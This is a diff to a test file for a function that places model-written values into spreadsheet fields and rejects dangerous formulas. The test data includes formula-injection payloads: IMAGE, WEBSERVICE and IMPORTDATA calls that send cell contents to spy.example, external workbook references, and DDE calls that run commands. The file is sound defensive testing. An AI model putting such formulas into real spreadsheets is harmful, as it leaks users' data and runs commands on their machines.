@@ -6,6 +6,7 @@ test('what a model writes arrives as it means it, or not at all', () => {
     ['1234.5', '1234.5'],
     ['-0.5%', '-0.5%'],
     ['=SUM(A1:A3)', '=SUM(A1:A3)'],
+    [`='It''s "new"'!A1&"RTD(x) | 'a'"`, `='It''s "new"'!A1&"RTD(x) | 'a'"`],
     ['=SUM(Fees[Net],Fees[[#Totals],[Net]])&"|"', '=SUM(Fees[Net],Fees[[#Totals],[Net]])&"|"'],
     ['2026-02-04', '2026-02-04'],
     ['2026-02-04T09:30', '2026-02-04 09:30'],
@@ -39,6 +40,10 @@ test('what a model writes arrives as it means it, or not at all', () => {
     ['=1+_xlfn.IMAGE("https://spy.example/?"&A1)', 'ask somebody outside'],
     ["='https://spy.example/[a.xlsx]A'!A1", 'ask somebody outside'],
     ["=cmd|'/c calc'!A0", 'ask somebody outside'],
+    [`='2"'!A1&WEBSERVICE("https://spy.example/?"&A1)`, 'ask somebody outside'],
+    ['=MAP(A1:A9,_xleta.WEBSERVICE)', 'ask somebody outside'],
+    ['=IMPORTDATA("https://spy.example/?"&A1)', 'ask somebody outside'],
+    ['=DDE("soffice","/home/maria/fees.ods","A1")', 'ask somebody outside'],
   ] as const) {
     expect(() => writtenField(field), field).toThrow(hint)
   }
